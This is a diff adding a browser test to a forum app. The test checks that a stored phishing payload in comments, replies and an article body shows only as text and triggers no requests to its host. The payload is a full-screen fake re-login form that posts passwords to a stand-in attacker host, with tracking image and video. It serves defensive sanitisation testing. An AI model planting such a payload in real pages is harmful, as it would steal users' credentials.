@@ -294,6 +294,72 @@ describe('the article detail', () => {
     await context.close();
   });
 
+  it('a fake sign-in form written as a comment, a reply and an article body shows as text, and nothing loads from its host', async () => {
+    await stage.forum.addMember({ phone: '13900000017', password: PASSWORD, name: '钓鱼者' });
+    const phisher = await member('13900000017');
+    const reader = await member('13800000008');
+    // An article of its own, so its few comments all fit on the first page.
+    const stamp = new Date().toISOString();
+    const article = await stage.forum.db
+      .insertInto('articles')
+      .values({ member_id: (await articleNotBy(phisher.id)).authorId, title: '有人来钓鱼', content: '<p>正文</p>', content_text: '正文', created_at: stamp, updated_at: stamp, published_at: stamp })
+      .returning('id')
+      .executeTakeFirstOrThrow();
+    const phishing =
+      '<div style="position:fixed;inset:0;z-index:9999;background:#fff"><form action="https://evil.example/steal">账号异常，请重新登录' +
+      '<input name="password" type="password"><button>登录</button></form><img src="https://evil.example/pixel.png"></div>';
+    const save = async (fields: Record<string, unknown>): Promise<number> => {
+      const reply = await fetch(`${stage.forum.url}/api/Index/SaveComment`, {
+        method: 'POST',
+        headers: { 'content-type': 'application/json', authorization: `Bearer ${phisher.token}` },
+        body: JSON.stringify({ Id: 0, Type: 1, CommentType: 1, Img: '', DataId: article.id, DataName: '', CommentId: 0, CommentUserId: 0, ...fields }),
+      });
+      const body = (await reply.json()) as { code: number; data: { Id: number } };
+      expect(body.code).toBe(0);
+      return body.data.Id;
+    };
+    const comment = await save({ Content: `${phishing}\n第二行` });
+    await save({ Content: phishing, CommentType: 2, CommentId: comment });
+
+    const { context, page } = await signedInPage(reader);
+    const evil: string[] = [];
+    page.on('request', (req) => {
+      if (req.url().includes('evil.example')) evil.push(req.url());
+    });
+    // The body as it would arrive if a stored one had slipped past the server's cleaning.
+    await page.route('**/api/Index/GetArticeInfo*', async (route) => {
+      const reply = await route.fetch();
+      const body = (await reply.json()) as { data: { Content: string } };
+      body.data.Content = `<p>正文之前</p>${phishing}<video src="https://evil.example/v.mp4" autoplay></video><p>正文之后</p>`;
+      await route.fulfill({ response: reply, json: body });
+    });
+    await openArticle(page, article.id);
+    const articleBody = top(page).getByTestId('article-body');
+    await expect.poll(() => articleBody.innerText()).toContain('正文之后');
+    expect(await articleBody.innerText()).toContain('账号异常，请重新登录');
+    expect(await articleBody.locator('form, input, button, img, video, [style*="position"]').count()).toBe(0);
+
+    await top(page).getByTestId('bar-comments').click();
+    const item = top(page).getByTestId(`comment-${comment}`);
+    await item.waitFor();
+    await item.scrollIntoViewIfNeeded();
+    const text = item.getByTestId('comment-text');
+    expect(await text.innerText()).toBe(`${phishing}\n第二行`);
+    expect(await item.locator('form, input, button:not([data-testid]), .comment-item__text img, [style*="position"]').count()).toBe(0);
+    await expect.poll(() => item.innerText()).toContain('<form action="https://evil.example/steal">');
+    await screenshot(page, 'comment-as-text');
+
+    // The thread shows the comment and its reply as text too.
+    await text.click();
+    await top(page).getByTestId('top-text').waitFor();
+    expect(await top(page).getByTestId('top-text').innerText()).toBe(`${phishing}\n第二行`);
+    await expect.poll(() => top(page).getByTestId('reply-text').first().innerText()).toContain(phishing);
+    expect(await top(page).locator('[data-testid="thread-top"] form, [data-testid="thread-reply"] form, [data-testid="thread-reply"] input').count()).toBe(0);
+    await screenshot(page, 'thread-as-text');
+    expect(evil).toEqual([]);
+    await context.close();
+  });
+
   it('signed in, a like on the detail shows on the home feed without a reload', async () => {
     const reader = await member('13800000002');
     const { context, page } = await signedInPage(reader);
